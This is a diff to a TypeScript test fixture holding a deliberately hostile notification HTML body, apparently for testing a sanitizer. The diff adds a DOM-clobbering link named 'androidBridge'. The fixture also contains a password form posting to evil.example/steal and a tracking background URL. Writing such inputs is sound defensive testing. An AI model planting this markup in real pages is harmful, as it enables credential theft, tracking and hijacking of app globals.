@@ -9,8 +9,8 @@ import { nextId, type Store } from './store.ts';
 export const HISTORY_PAGE_ROWS = 12;
 
 /**
- * A body with what must never run, be submitted, take over the app's window or fetch behind the
- * reader's back from a notification, around two fair links.
+ * A body with what must never run, be submitted, take over the app's window, shadow the app's
+ * globals or fetch behind the reader's back from a notification, around fair links.
  */
 export const HOSTILE_NOTIFICATION_HTML =
   '<p>Planned maintenance tonight.</p>' +
@@ -20,7 +20,8 @@ export const HOSTILE_NOTIFICATION_HTML =
   '<form action="https://evil.example/steal"><input name="password"><button>Send</button></form>' +
   '<p style="background-image: url(https://tracker.invalid/style.gif)">Thanks for your patience.</p>' +
   '<svg width="160" height="24"><a href="https://evcharge.example/map" id="svg-link"><text x="0" y="16">See the map</text></a></svg>' +
-  '<p><a href="https://evcharge.example/maintenance" id="fair-link">Read more</a></p>';
+  '<p><a href="https://evcharge.example/maintenance" id="fair-link">Read more</a></p>' +
+  '<p><a id="androidBridge" name="androidBridge" href="https://evcharge.example/app">Get the app</a></p>';
 
 export interface AddedHistory {
   readonly transactions: number[];
